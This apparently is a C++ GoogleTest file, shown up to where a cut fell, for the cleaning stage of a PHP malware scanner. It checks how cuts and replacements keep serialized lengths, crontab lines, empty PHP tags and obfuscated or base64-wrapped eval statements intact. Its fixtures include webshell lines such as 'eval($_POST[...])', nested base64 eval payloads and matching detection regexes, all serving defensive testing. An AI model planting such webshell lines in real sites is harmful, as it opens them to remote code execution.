#include "remedor/clean.hpp"

#include <gtest/gtest.h>
#include <zlib.h>

#include <map>
#include <string>
#include <vector>

#include "scanner/literal_gate.hpp"
#include "utils/base64.hpp"
#include "utils/deflate.hpp"
#include "utils/log.hpp"
#include "utils/text_file.hpp"

using namespace kestrion;
using namespace kestrion::remedor::clean;
using kestrion::pcre2_utils::Pcre2Code;
using kestrion::pcre2_utils::Pcre2MatchContext;
using kestrion::remedor::content::ContentObject;
using kestrion::remedor::content::ViewFunctions;
using kestrion::remedor::signatures::CleanSignature;
using kestrion::remedor::signatures::FileMask;

namespace {

CleanSignature sig(std::string name, uint8_t type, std::string_view pattern,
                   std::optional<std::string> replacement = std::nullopt, std::string_view mask = "") {
    auto code = Pcre2Code::create(pattern, pcre2_utils::ALL_FLAGS);
    EXPECT_TRUE(code) << pattern;
    return CleanSignature{std::move(name), std::move(replacement), std::move(*code), std::move(*FileMask::parse(mask)),
                          type, kestrion::scanner::literal_gate::gate_literals(pattern)};
}

Pcre2Code code(std::string_view pattern) { return std::move(*Pcre2Code::create(pattern, pcre2_utils::ALL_FLAGS)); }

std::string b64(std::string_view s) { return utils::base64::encode(s); }

std::string zlib_compress(std::string_view s) {
    uLongf n = compressBound(static_cast<uLong>(s.size()));
    std::string out(n, '\0');
    compress(reinterpret_cast<Bytef*>(out.data()), &n, reinterpret_cast<const Bytef*>(s.data()),
             static_cast<uLong>(s.size()));
    out.resize(n);
    return out;
}

// A settings record whose sandbox and goto unwrapper are fakes.
CleanSettings fake_views(std::optional<std::string> deobfuscated, std::function<std::string(std::string_view)> unwrap,
                         int* calls = nullptr) {
    CleanSettings s;
    s.view_functions = ViewFunctions{
        [deobfuscated, calls](std::string_view, std::string_view, const php_vm::VmLimits&, uint64_t,
                              std::optional<std::string_view>) {
            if (calls) ++*calls;
            return deobfuscated;
        },
        [unwrap, calls](std::string_view, std::string_view t) {
            if (calls) ++*calls;
            return unwrap(t);
        },
    };
    return s;
}

CleanOutcome run(std::string_view content, const std::vector<CleanSignature>& sigs, std::string_view path = "/x.php",
                 bool deobfuscate = false, bool crontab = false, const CleanSettings& settings = {}) {
    return clean_content(content, path, sigs, deobfuscate, crontab, settings);
}

std::vector<MatchedSignature> names(std::initializer_list<MatchedSignature> l) { return l; }

}  // namespace

namespace kestrion::remedor::clean {
void PrintTo(const MatchedSignature& m, std::ostream* os) {
    *os << "{" << m.name << ", " << (m.whole_file ? "whole file" : "cut") << ", type " << int(m.sig_type) << "}";
}
}  // namespace kestrion::remedor::clean

// ---------------------------------------------------------------------------
// Serialized strings

TEST(SerializedValues, ClearingEmptiesOnlyTheValueThatHoldsTheHit) {
    struct Case {
        std::string content;
        std::string hit_text;  // the position is the first occurrence of this
        std::optional<std::string> cleared;
    };
    const std::vector<Case> cases = {
        {R"(a:2:{i:0;s:5:"hello";i:1;s:3:"abc";})", "ell", R"(a:2:{i:0;s:0:"";i:1;s:3:"abc";})"},
        // SQL dump form: backslash before each quote; both stay.
        {R"(('opt','a:1:{s:5:\"hello\";}'))", "ell", R"(('opt','a:1:{s:0:\"\";}'))"},
        // A nested header inside a value: the outer one, which starts first, decides.
        {R"(s:12:"s:2:"cd" xyz";)", "cd", R"(s:0:"";)"},
        // On the quotes themselves: not inside the value.
        {R"(x s:5:"hello" y)", "\"hello", std::nullopt},
        {R"(x s:5:"hello" y)", "\" y", std::nullopt},
        // Declared length runs past the end.
        {R"(s:50:"short")", "hor", std::nullopt},
        // A header after the hit is never read.
        {R"(evil s:5:"hello")", "evil", std::nullopt},
        // A length that does not fit 64 bits.
        {R"(s:99999999999999999999999:"hello")", "ell", std::nullopt},
        {"no serialized data here", "data", std::nullopt},
    };
    for (const auto& c : cases) {
        size_t p = c.content.find(c.hit_text);
        ASSERT_NE(p, std::string::npos) << c.content;
        EXPECT_EQ(clear_serialized_value(c.content, p), c.cleared) << c.content;
    }
}

TEST(SerializedValues, HeaderPositionIsReported) {
    std::string s = R"(x:s:10:"0123456789";)";
    auto sp = get_serialized_length(s, s.find('5'));
    ASSERT_TRUE(sp);
    EXPECT_EQ(sp->length, 10u);
    EXPECT_EQ(sp->digits_at, 4u);
    EXPECT_EQ(sp->digit_count, 2u);
}

// ---------------------------------------------------------------------------
// apply_replacement

TEST(ApplyReplacement, CorrectsSerializedLengthsOnlyWhenTheCutStaysInsideTheValue) {
    struct Case {
        std::string content;
        std::string cut;  // first occurrence is the match
        std::string replacement;
        std::string expected;
    };
    const std::vector<Case> cases = {
        {R"(a:1:{s:11:"hello world";})", "hello world", "hi", R"(a:1:{s:2:"hi";})"},
        {R"(s:10:"0123456789";)", "5", "", R"(s:9:"012346789";)"},
        {R"(s:9:"012345678";)", "4", "abcd", R"(s:12:"0123abcd5678";)"},
        {R"(s:5:\"ab<x>\";)", "<x>", "", R"(s:2:\"ab\";)"},
        // The cut runs past the closing quote: no length can be right, the
        // declared one stays.
        {R"(s:5:"ab<x>";s:1:"z";)", R"(<x>";s)", "", R"(s:5:"ab:1:"z";)"},
        {"plain <x> text", "<x>", "[y]", "plain [y] text"},
    };
    for (const auto& c : cases) {
        size_t s = c.content.find(c.cut);
        ASSERT_NE(s, std::string::npos);
        EXPECT_EQ(apply_replacement(c.content, c.replacement, s, s + c.cut.size(), false), c.expected) << c.content;
    }
}

TEST(ApplyReplacement, CrontabCutsRemoveExactlyTheLinesTheMatchTouches) {
    struct Case {
        std::string content;
        std::string cut;
        std::string expected;
    };
    const std::vector<Case> cases = {
        {"a\n* * * * * EVIL x\nb\n", "EVIL", "a\nb\n"},
        {"a\n* * * * * EVIL", "EVIL", "a\n"},
        {"* * * * * EVIL\nb\n", "EVIL", "b\n"},
        // The match carries its own line feed: the next job stays.
        {"a\n* * * * * EVIL\n0 1 * * * backup\n", "* * * * * EVIL\n", "a\n0 1 * * * backup\n"},
        // The match starts with the previous line's line feed: that line stays.
        {"0 1 * * * backup\n* * * * * EVIL\nb\n", "\n* * * * * EVIL", "0 1 * * * backup\nb\n"},
        {"a\nEV\nIL\nb\n", "EV\nIL", "a\nb\n"},
    };
    for (const auto& c : cases) {
        size_t s = c.content.find(c.cut);
        ASSERT_NE(s, std::string::npos);
        EXPECT_EQ(apply_replacement(c.content, "ignored", s, s + c.cut.size(), true), c.expected) << c.content;
    }
}

TEST(ReplacementBuilder, ManyCutsInOnePassEqualTheCutsMadeOneByOne) {
    // Each "<x>" is replaced in turn; one by one, each cut is made on what the
    // ones before it left, and the search goes on after the replacement.
    auto one_by_one = [](std::string content, const std::string& replacement, bool crontab) {
        for (size_t pos = 0;;) {
            size_t s = content.find("<x>", pos);
            if (s == std::string::npos) return content;
            const size_t before = content.size();
            const size_t line = content.rfind('\n', s);
            content = apply_replacement(content, replacement, s, s + 3, crontab);
            // Past what replaced the match, wherever a shorter or longer
            // length field before it moved it to; in a crontab, where the
            // removed line began.
            pos = crontab ? (line == std::string::npos ? 0 : line + 1) : s + 3 + content.size() - before;
        }
    };
    auto in_one_pass = [](const std::string& content, const std::string& replacement, bool crontab) {
        ReplacementBuilder b(content, crontab);
        for (size_t pos = 0;;) {
            size_t s = content.find("<x>", pos);
            if (s == std::string::npos) break;
            b.replace(s, s + 3, replacement);
            pos = b.consumed();
        }
        return std::move(b).finish();
    };
    const std::vector<std::string> contents = {
        "plain <x> text <x><x> end",
        R"(a:2:{s:13:"ab<x>cd<x>ef<x>";s:3:"<x>";})",
        R"(s:10:"<x><x><x>m";s:12:"<x><x><x><x>";x)",   // lengths lose a digit
        R"(s:9:"<x><x><x>";)",                              // and gain one
        R"(s:20:"s:3:"<x>" <x> <x><x>";)",                  // a header inside a value
        R"(s:4:"ab<x>";s:2:"<x>")",                          // cuts past a value's end
        R"(('o','a:1:{s:6:\"<x><x>\";}'))",
        "s:5:\"<x>\"<x>s:<x>3:\"<x>\"",
        "a\n* * * * * <x> y <x>\nb <x>\n<x>\n\nlast <x>",
    };
    // Noted first and made in the source's own bytes, the cuts give the same.
    auto in_place = [](const std::string& content, const std::string& replacement, bool crontab) {
        std::string buffer = content;
        auto b = ReplacementBuilder::deferred(buffer, crontab);
        for (size_t pos = 0;;) {
            size_t s = buffer.find("<x>", pos);
            if (s == std::string::npos) break;
            b.replace(s, s + 3, replacement);
            pos = b.consumed();
        }
        const bool changed = std::move(b).finish_in_place(buffer);
        EXPECT_EQ(changed, buffer != content) << content << " / " << replacement;
        return buffer;
    };
    for (const auto& c : contents) {
        for (const std::string replacement : {"", "r", "<y>", "<x>", "longer text"}) {
            EXPECT_EQ(in_one_pass(c, replacement, false), one_by_one(c, replacement, false)) << c << " / " << replacement;
            EXPECT_EQ(in_place(c, replacement, false), one_by_one(c, replacement, false)) << c << " / " << replacement;
        }
        EXPECT_EQ(in_one_pass(c, "", true), one_by_one(c, "", true)) << c;
        EXPECT_EQ(in_place(c, "", true), one_by_one(c, "", true)) << c;
    }
}

TEST(ReplacementBuilder, CutsMadeInTheSourcesOwnBytesEqualTheCutsMadeInACopy) {
    struct Cut {
        size_t s, e;
        std::string replacement;
    };
    struct Case {
        std::string name;
        std::string source;
        std::vector<Cut> cuts;
    };
    const std::string text = "0123456789abcdefghij";
    std::vector<Case> cases = {
        {"shorter, at the start", text, {{0, 4, "x"}}},
        {"shorter, at the end", text, {{16, 20, "yz"}}},
        {"the whole source", text, {{0, 20, ""}}},
        {"equal and the same bytes", text, {{2, 5, "234"}, {10, 12, "ab"}}},
        {"equal and other bytes", text, {{2, 5, "XYZ"}}},
        {"equal, then shorter", text, {{2, 5, "XYZ"}, {8, 12, ""}}},
        {"adjacent spans", text, {{0, 3, ""}, {3, 6, "q"}, {6, 9, "rs"}, {9, 20, ""}}},
        {"empty span, nothing put in", text, {{5, 5, ""}}},
        // Longer than its span: the output would outrun the reading.
        {"longer", text, {{3, 4, "LONGER"}, {10, 15, ""}}},
        {"empty span, something put in", text, {{5, 5, "+"}}},
        {"shorter, then one longer", text, {{0, 10, ""}, {12, 13, "much longer"}}},
        // Declared lengths corrected by cuts inside the values, losing digits
        // (one written with a leading zero), and a cut past a value's end.
        {"serialized lengths", R"(a:2:{s:10:"0123456789";s:011:"hello world";s:3:"abc";}x)",
         {{12, 14, ""}, {30, 36, "W"}, {47, 51, ""}}},
        {"serialized, same length", R"(s:5:"hello";s:5:"world";)", {{5, 7, "HE"}, {17, 22, "WORLD"}}},
    };
    // Many cuts, more than are noted before the output is made as they come,
    // and replacement bytes past what is noted.
    for (const size_t count : {size_t{10'000}, size_t{75'000}}) {
        Case lots{"many cuts: " + std::to_string(count), std::string(4 * count + 1, 'a'), {}};
        for (size_t p = 0; p + 3 <= lots.source.size(); p += 4) lots.cuts.push_back({p, p + 3, p % 8 ? "" : "b"});
        cases.push_back(std::move(lots));
    }
    Case wide{"long replacements", std::string(3'000'000, 'c'), {}};
    for (size_t p = 0; p + 1000 <= wide.source.size(); p += 1500) wide.cuts.push_back({p, p + 1000, std::string(900, 'd')});
    cases.push_back(std::move(wide));
    const std::vector<Case> crontab_cases = {
        {"lines", "a\nb EVIL\nc\nEVIL d\ne\n", {{4, 8, ""}, {12, 16, ""}}},
        {"adjacent lines, the last without a line feed", "EVIL\nEVIL\nok\nEVIL", {{0, 4, "x"}, {5, 9, ""}, {13, 17, ""}}},
    };
    for (const bool crontab : {false, true}) {
        for (const auto& c : crontab ? crontab_cases : cases) {
            ReplacementBuilder copy(c.source, crontab);
            for (const auto& cut : c.cuts) copy.replace(cut.s, cut.e, cut.replacement);
            const std::string want = std::move(copy).finish();

            std::string buffer = c.source;
            auto deferred = ReplacementBuilder::deferred(buffer, crontab);
            for (const auto& cut : c.cuts) deferred.replace(cut.s, cut.e, cut.replacement);
            // Also made in a new buffer, before the source changes.
            EXPECT_TRUE(ReplacementBuilder(deferred).finish() == want) << c.name;
            const bool changed = std::move(deferred).finish_in_place(buffer);
            EXPECT_TRUE(buffer == want) << c.name << (crontab ? " (crontab)" : "") << ": " << buffer.substr(0, 200);
            EXPECT_EQ(changed, want != c.source) << c.name;
        }
    }
}

TEST(ExpandBackreferences, DigitsAfterDollarPickGroups) {
    const pcre2_utils::Groups groups = {std::string("whole"), std::string("one"), std::nullopt, std::string("3")};
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"[$1]", "[one]"},     {"$12", "one2"},   {"$$1", "$one"}, {"a$", "a$"},
        {"$x$0", "$xwhole"},   {"<$2>", "<>"},    {"$9", ""},      {"$3$1", "3one"},
    };
    for (const auto& [rep, want] : cases) EXPECT_EQ(expand_backreferences(rep, groups), want) << rep;
}

// ---------------------------------------------------------------------------
// Empty PHP tags

TEST(EmptyTags, TableRemovesEmptyPairsLoneTagsAndLeadingBlanks) {
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"<?php ?>", ""},
        {"<?PHP\n\n?>", ""},
        {"a<? ?>b", "ab"},
        {"  <?php\n", ""},
        {"<?php <?php ", ""},
        {"\n?>\n", ""},
        {"\n\n<?php echo 1; ?>\n", "<?php echo 1; ?>\n"},
        {"<?php echo 1; ?>  <?php ?>", "<?php echo 1; ?>  "},
        // With the one line end PHP drops after a close tag.
        {"<p>a</p>\n<?php ?>\n<p>b</p>\n", "<p>a</p>\n<p>b</p>\n"},
        {"a<? ?>\r\n\nb", "a\nb"},
        {"\xEF\xBB\xBF\n\n", ""},
        {"\xEF\xBB\xBF<?php echo 1;", "\xEF\xBB\xBF<?php echo 1;"},
        {"<?php /* only a comment */ ?>", "<?php /* only a comment */ ?>"},
        {"", ""},
    };
    for (const auto& [in, want] : cases) EXPECT_EQ(remove_empty_php_tags_bytes(in), want) << in;
    // Many pairs in one text, a few and more than a thousand, go in one pass
    // each; the bytes between them stay in order.
    for (int pairs : {3, 1500}) {
        std::string in, want;
        for (int i = 0; i < pairs; ++i) {
            in += std::to_string(i) + (i % 2 ? "<? ?>\n" : "<?php\t?>");
            want += std::to_string(i);
        }
        EXPECT_EQ(remove_empty_php_tags_bytes(in + "end"), want + "end") << pairs;
    }
}

TEST(EmptyTags, BlankOnlyWhenNothingButWhiteSpaceAndEmptyTagsRemains) {
    struct Case {
        std::string in;
        std::string out;
        bool blank;
    };
    const std::vector<Case> cases = {
        // A comment or text is content: WordPress's index.php says only
        // "Silence is golden" and must stay.
        {"<?php /* only a comment */ ?>", "<?php /* only a comment */ ?>", false},
        {"<?php\n// Silence is golden.\n", "<?php\n// Silence is golden.\n", false},
        {"<?php echo 1; // keep me\n", "<?php echo 1; // keep me\n", false},
        {"plain text", "plain text", false},
        {" \n\t", " \n\t", true},
        {"<?php ?>\n<?php\n", "", true},
        {"<?php // \xff\n", "<?php // \xff\n", false},
    };
    for (const auto& c : cases) {
        std::string w = c.in;
        EXPECT_EQ(apply_empty_tag_removal(w), c.blank) << c.in;
        EXPECT_EQ(w, c.out) << c.in;
    }
}

// ---------------------------------------------------------------------------
// Mapping view excerpts back to raw bytes

TEST(Mapping, ExcerptsAreFoundThroughDisguises) {
    struct Case {
        std::string raw;
        std::string excerpt;
        std::optional<std::string> covered;  // the raw text of the span
    };
    const std::vector<Case> cases = {
        {"x; ev/*c*/al ( $a ); y", "eval($a)", "ev/*c*/al ( $a )"},
        {"$x = @eval( $a);", "$x=eval($a)", "$x = @eval( $a)"},
        {"$f = 'ev' . 'al';", "'eval'", "'ev' . 'al'"},
        {"$f = \"ev\"+'al';", "\"eval'", "\"ev\"+'al'"},
        {"\\x65val($a)", "eval($a)", "\\x65val($a)"},
        {"\\145val($a)", "eval($a)", "\\145val($a)"},
        {"%65val($a)", "eval($a)", "%65val($a)"},
        {"x \xD0\xB5val($a)", "eval($a)", "\xD0\xB5val($a)"},  // Cyrillic small ie
        {"caf\xE9;", "caf\xC3\xA9;", "caf\xE9;"},                 // Latin-1 byte, UTF-8 excerpt
        {"eval( // why\n $a)", "eval($a)", "eval( // why\n $a)"},
        {"eval( # why\n $a)", "eval($a)", "eval( # why\n $a)"},
        {"a" + std::string(200, ' ') + "b", "a b", "a" + std::string(200, ' ') + "b"},
        {"a" + std::string(201, ' ') + "b", "a b", std::nullopt},
        {"\\xe9val", "\xC3\xA9val", std::nullopt},  // escapes of 0x80 and above are not read
        {"nothing alike", "eval($a)", std::nullopt},
        {"eval($a)", "", std::nullopt},
    };
    auto first = find_normalized_text_in_raw("a eval($a) b eval($a)", "eval($a)");
    ASSERT_TRUE(first);
    EXPECT_EQ(first->first, 2u);
    // A walk that starts on an at-sign skips it.
    WorkBudget budget;
    auto at = try_fuzzy_match_at("x @eval( $a)", "eval($a)", 2, budget);
    ASSERT_TRUE(at);
    EXPECT_EQ(at->first, 3u);
    for (const auto& c : cases) {
        auto sp = find_normalized_text_in_raw(c.raw, c.excerpt);
        if (!c.covered) {
            EXPECT_FALSE(sp) << c.raw;
            continue;
        }
        ASSERT_TRUE(sp) << c.raw;
        EXPECT_EQ(c.raw.substr(sp->first, sp->second - sp->first), *c.covered) << c.raw;
    }
}

TEST(Mapping, EscapeReadersAndConcatBoundaries) {
    EXPECT_EQ(try_parse_hex_escape("\\x41", 0)->value, 0x41);
    EXPECT_EQ(try_parse_hex_escape("\\x4", 0)->consumed, 3u);
    EXPECT_FALSE(try_parse_hex_escape("\\x80", 0));
    EXPECT_FALSE(try_parse_hex_escape("\\x", 0));
    EXPECT_EQ(try_parse_octal_escape("\\101", 0)->consumed, 4u);
    EXPECT_EQ(try_parse_octal_escape("\\12x", 0)->value, 012);
    EXPECT_FALSE(try_parse_octal_escape("\\200", 0));
    EXPECT_EQ(try_parse_url_encoding("%2F", 0)->value, '/');
    EXPECT_FALSE(try_parse_url_encoding("%C3", 0));
    EXPECT_TRUE(is_string_concat_boundary("'a' . 'b'", 2));
    EXPECT_TRUE(is_string_concat_boundary("'a'+\"b\"", 2));
    EXPECT_FALSE(is_string_concat_boundary("'a' , 'b'", 2));
    EXPECT_FALSE(is_string_concat_boundary("'a'\t.'b'", 2));
    EXPECT_EQ(string_concat_skip_len("'a' . 'b'", 2), 5u);
}

TEST(Mapping, BacktrackSkipsBlanksAndATrailingBlockComment) {
    WorkBudget budget;
    EXPECT_EQ(backtrack_over_whitespace_and_comments("ab  /* c */  x", 13, budget), 2u);
    EXPECT_EQ(backtrack_over_whitespace_and_comments("ab   x", 5, budget), 2u);
    EXPECT_EQ(backtrack_over_whitespace_and_comments("   x", 3, budget), 0u);
    EXPECT_EQ(backtrack_over_whitespace_and_comments("ab */ x", 6, budget), 5u);
}

TEST(Mapping, HostileInputSpendsTheBudgetAndGivesUp) {
    // Every "a" starts a walk that runs far before it fails at the end.
    std::string raw;
    for (int i = 0; i < 200'000; ++i) raw += "a\t";
    std::string excerpt;
    for (int i = 0; i < 20'000; ++i) excerpt += "a ";
    excerpt += "b";
    WorkBudget budget;
    EXPECT_FALSE(find_normalized_text_in_raw(raw, excerpt, budget));
    EXPECT_TRUE(budget.exhausted());

    // The same walk on a small input fits easily.
    WorkBudget fresh;
    EXPECT_TRUE(find_normalized_text_in_raw("x a\ta\tb", "a a b", fresh));
    EXPECT_FALSE(fresh.exhausted());
}

TEST(Mapping, InnerOutcomes) {
    auto ctx = Pcre2MatchContext::for_scanning();
    WorkBudget budget;
    uint32_t noop = 7;
    {
        // Mapped through a comment: only the raw span is replaced.
        std::string w = "<?php ev/**/al($a); echo 1;";
        EXPECT_EQ(try_normalized_match_inner(w, code(R"(eval\(\$a\);)"), "", "<?php eval($a);echo 1;", ctx, false,
                                             noop, ViewKind::Normalized, budget),
                  InnerOutcome::Replaced);
        EXPECT_EQ(w, "<?php  echo 1;");
        EXPECT_EQ(noop, 0u);
    }
    {
        // The raw span is less than half the view match.
        std::string w = "a b";
        std::string view = "a" + std::string(10, ' ') + "b";
        EXPECT_EQ(try_normalized_match_inner(w, code("a +b"), "", view, ctx, false, noop, ViewKind::Normalized, budget),
                  InnerOutcome::MatchedNotReplaced);
        EXPECT_EQ(w, "a b");
    }
    {
        // Unmappable, but the match covers 90 % of a normalised view: with
        // nothing to put in its place the content goes; a replacement would
        // write normalised text, and a derived view never gives this.
        std::string view = "0123456789";
        std::string w = "raw text unlike the view";
        EXPECT_EQ(try_normalized_match_inner(w, code("\\d{9}"), "", view, ctx, false, noop, ViewKind::Derived, budget),
                  InnerOutcome::MatchedNotReplaced);
        EXPECT_EQ(try_normalized_match_inner(w, code("\\d{9}"), "[$0]", view, ctx, false, noop, ViewKind::Normalized,
                                             budget),
                  InnerOutcome::MatchedNotReplaced);
        EXPECT_EQ(w, "raw text unlike the view");
        EXPECT_EQ(try_normalized_match_inner(w, code("\\d{9}"), "", view, ctx, false, noop, ViewKind::Normalized, budget),
                  InnerOutcome::Replaced);
        EXPECT_EQ(w, "");
    }
    {
        // An empty match names nothing.
        std::string w = "abc";
        EXPECT_EQ(try_normalized_match_inner(w, code("zzz"), "", "abc", ctx, false, noop, ViewKind::Normalized, budget),
                  InnerOutcome::NoMatch);
        EXPECT_EQ(try_normalized_match_inner(w, code("x*"), "", "abc", ctx, false, noop, ViewKind::Normalized, budget),
                  InnerOutcome::NoMatch);
    }
    {
        // A spent budget maps nothing more by walking.
        WorkBudget spent(0);
        spent.spend(1);
        std::string w = "<?php ev/**/al($a);";
        EXPECT_EQ(try_normalized_match_inner(w, code(R"(eval\(\$a\);)"), "", "<?php eval($a);", ctx, false, noop,
                                             ViewKind::Normalized, spent),
                  InnerOutcome::MatchedNotReplaced);
        EXPECT_EQ(w, "<?php ev/**/al($a);");
    }
}

TEST(Mapping, ViewOnlyHitsAndGotoBlocks) {
    auto ctx = Pcre2MatchContext::for_scanning();
    ContentObject obj("<?php ev/**/al($x);", false);
    EXPECT_EQ(pattern_matches_any_normalized_with_pos(code(R"(eval\(\$x)"), obj, ctx), 6u);
    EXPECT_FALSE(pattern_matches_any_normalized_with_pos(code("ev/"), obj, ctx));

    std::string w = "anything";
    EXPECT_FALSE(try_goto_block_replacement(w, code("abcd"), "abcdefghi", ctx));
    EXPECT_EQ(w, "anything");
    EXPECT_TRUE(try_goto_block_replacement(w, code("abcd"), "abcdefgh", ctx));
    EXPECT_EQ(w, "");
}

// ---------------------------------------------------------------------------
// Base64 statement blocks

namespace {

std::string eval_b64(std::string_view payload) { return "eval(base64_decode('" + b64(payload) + "'));"; }

}  // namespace

TEST(Base64Blocks, StatementsAreDecodedAndReplacedWhole) {
    auto ctx = Pcre2MatchContext::for_scanning();
    auto evil = code(R"(evil_payload\(\))");
    struct Case {
        std::string name;
        std::string working;
        bool replaced;
        std::string expected;
    };
    const std::string tail = "\necho 'fine';\n";
    std::string inflated = "eval(gzinflate(base64_decode('" + b64(utils::deflate::deflate_raw("evil_payload();")) + "')));";
    std::string uncompressed =
        "eval(gzuncompress(base64_decode('" + b64(zlib_compress("<?php evil_payload();")) + "')));";
    std::string nested = eval_b64("<?php " + eval_b64("evil_payload();"));
    std::string nested22 = "evil_payload();";
    for (int i = 0; i < 22; ++i) nested22 = eval_b64(nested22);
    std::string nested21 = "evil_payload();";
    for (int i = 0; i < 21; ++i) nested21 = eval_b64(nested21);
    // The statement and the blanks that join it to the open tag go; the tag
    // and the line end stay.
    const std::vector<Case> cases = {
        {"plain", "<?php " + eval_b64("evil_payload();") + tail, true, "<?php" + tail},
        {"raw deflate", "<?php " + inflated + tail, true, "<?php" + tail},
        {"zlib", "<?php " + uncompressed + tail, true, "<?php" + tail},
        {"nested", "<?php " + nested + tail, true, "<?php" + tail},
        {"21 layers", "<?php " + nested21 + tail, true, "<?php" + tail},
        {"at-sign", "<?php @" + eval_b64("evil_payload();") + tail, true, "<?php" + tail},
        {"at-signs and blanks", "<?php\n$a = 1; @ @" + eval_b64("evil_payload();") + " $b = 2;\n", true,
         "<?php\n$a = 1;  $b = 2;\n"},
        {"a line of its own", "<?php\n$a = 1;\n  @" + eval_b64("evil_payload();") + "\n$b = 2;\n", true,
         "<?php\n$a = 1;\n$b = 2;\n"},
        {"a section of its own", "<p>x</p>\n<?php " + eval_b64("evil_payload();") + " ?>\n<p>y</p>\n", true,
         "<p>x</p>\n<p>y</p>\n"},
        {"every statement", "<?php\n" + eval_b64("evil_payload();") + "\n$a = 1;\n" + eval_b64("evil_payload();") +
                                "\n" + eval_b64("harmless();") + "\n",
         true, "<?php\n$a = 1;\n" + eval_b64("harmless();") + "\n"},
        {"22 layers", "<?php " + nested22 + tail, false, ""},
        {"literal of 10 bytes", "<?php eval(base64_decode('ZXZpbF9wYX'));", false, ""},
        {"hyphen in literal", "<?php eval(base64_decode('ZXZpbF9w-YXlsb2FkKCk7'));", false, ""},
        {"missing parenthesis", "<?php eval(base64_decode('" + b64("evil_payload();") + "');", false, ""},
        {"payload elsewhere", "<?php " + eval_b64("harmless();") + tail, false, ""},
    };
    for (const auto& c : cases) {
        std::string w = c.working;
        WorkBudget budget;
        EXPECT_EQ(try_base64_block_replacement(w, evil, "", ctx, false, budget), c.replaced) << c.name;
        EXPECT_EQ(w, c.replaced ? c.expected : c.working) << c.name;
    }
}

TEST(Base64Blocks, APayloadThatHoldsItsOwnTagKeepsIt) {
    // The payload is a whole block with its own open and close tags: it
    // matches alone, and the file's own tag is never taken for its tag.
    auto ctx = Pcre2MatchContext::for_scanning();
    auto block = code(R"(<\?php\s+@?eval\(\$_POST\['x'\]\);\s*\?>)");
    const std::string defines = "\ndefine('DB_NAME', 'wp');\ndefine('DB_PASSWORD', 's3cret');\n";
    std::string w = "<?php " + eval_b64("<?php @eval($_POST['x']); ?>") + defines;
    WorkBudget budget;
    EXPECT_TRUE(try_base64_block_replacement(w, block, "", ctx, false, budget));
    EXPECT_EQ(w, "<?php" + defines);
}

TEST(Base64Blocks, PayloadIsTriedTogetherWithTheRestOfTheFile) {
    auto ctx = Pcre2MatchContext::for_scanning();
    // Only the payload and the code after it together match: what the match
    // covers is cut from the file's own bytes, the statement standing for
    // the payload.
    auto pattern = code(R"(\$kk=1;\s*run\(\$kk\);)");
    std::string w = "<?php " + eval_b64("$kk = 1;") + " run($kk);";
    WorkBudget budget;
    EXPECT_TRUE(try_base64_block_replacement(w, pattern, "", ctx, false, budget));
    EXPECT_EQ(w, "<?php ");

    // Nothing else is touched: literals keep their blanks and escapes, and a
    // crontab keeps its other lines.
    const std::string rest = "\n<?php\n/* keep */\n$g = \"Hello,  Dolly\";   // two spaces\n$p = 'a%2Fb';\necho $g;\n";
    std::string file = "<?php " + eval_b64("$kk = 1;") + " run($kk);" + rest;
    EXPECT_TRUE(try_base64_block_replacement(file, pattern, "", ctx, false, budget));
    EXPECT_EQ(file, "<?php " + rest);
    auto php_r = code(R"(php -r "echo 123456789;")");
    const std::string cron = "0 3 * * * /usr/bin/backup.sh\n* * * * * php -r \"" + eval_b64("echo 123456789;") +
                             "\"\n30 4 * * * /usr/bin/report.sh --mail admin\n";
    std::string c = cron;
    EXPECT_TRUE(try_base64_block_replacement(c, php_r, "", ctx, true, budget));
    EXPECT_EQ(c, "0 3 * * * /usr/bin/backup.sh\n30 4 * * * /usr/bin/report.sh --mail admin\n");

    // A statement at the very start is never combined.
    std::string at_start = eval_b64("$kk = 1;") + " run($kk);";
    std::string w2 = at_start;
    EXPECT_FALSE(try_base64_block_replacement(w2, pattern, "", ctx, false, budget));
    EXPECT_EQ(w2, at_start);
}

// ---------------------------------------------------------------------------
// clean_content

TEST(CleanContent, NothingMatches) {
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("s0", 0, "evil_code"));
    sigs.push_back(sig("s1", 1, "evil_file"));
    for (std::string in : {"<?php echo 1;\n", "", " \n"}) {
        auto out = run(in, sigs);
        EXPECT_TRUE(out.matches.empty());
        EXPECT_EQ(out.content, in);
        EXPECT_EQ(out.empty, in.find_first_not_of(" \n") == std::string::npos);
        EXPECT_FALSE(out.uncleanable);
    }
}

TEST(CleanContent, RawCutsWithReplacementsAndBackReferences) {
    const std::string head = "<?php\n// header\n$a = 1;\n";
    const std::string rest = "function f() { return 2; }\n";
    struct Case {
        std::string name;
        std::string pattern;
        std::optional<std::string> replacement;
        std::string injected;
        std::string expected_middle;
    };
    const std::vector<Case> cases = {
        {"cut", R"(@?eval\(\$_POST\[\w+\]\);\n)", std::nullopt, "@eval($_POST[x]);\n", ""},
        {"replacement", R"(@?eval\(\$_POST\[\w+\]\);)", "/* removed */", "@eval($_POST[x]);\n", "/* removed */\n"},
        {"back-reference", R"(\$(\w+) = base64_decode\('[^']*'\); eval\(\$\1\);)", "$$1 = '';",
         "$p = base64_decode('ZXZpbA=='); eval($p);\n", "$p = '';\n"},
        {"every occurrence", R"(<!--x-->)", std::nullopt, "<!--x-->$b = 1;<!--x-->\n", "$b = 1;\n"},
        // Bytes that are not UTF-8 come back as they were.
        {"non-UTF-8 group", "EVIL\\((\\S+)\\)", "$1", "EVIL(\xE9t\xE9)\n", "\xE9t\xE9\n"},
    };
    for (const auto& c : cases) {
        std::vector<CleanSignature> sigs;
        sigs.push_back(sig("S", 0, c.pattern, c.replacement));
        auto out = run(head + c.injected + rest, sigs);
        ASSERT_TRUE(out.content) << c.name;
        EXPECT_EQ(*out.content, head + c.expected_middle + rest) << c.name;
        EXPECT_EQ(out.matches, names({{"S", false, 0}})) << c.name;
        EXPECT_FALSE(out.empty);
    }
}

TEST(CleanContent, ReplacementOfAnOpenTagKeepsOneBlank) {
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("S", 0, R"(<\?php /\*x\*/)", "  <?php \n"));
    auto out = run("<?php /*x*/echo 1;", sigs);
    EXPECT_EQ(out.content, "<?php echo 1;");
}

TEST(CleanContent, MatchesOnlyTheNormalisedViewSeesAreCutFromTheRawBytes) {
    const std::string head = "<?php\n$keep = 'value'; // ok\n";
    const std::string tail = "\necho $keep;\n";
    const std::vector<std::pair<std::string, std::string>> disguises = {
        {"comments and blanks", "ev/* x */al ( $_POST['cmd'] ) ;"},
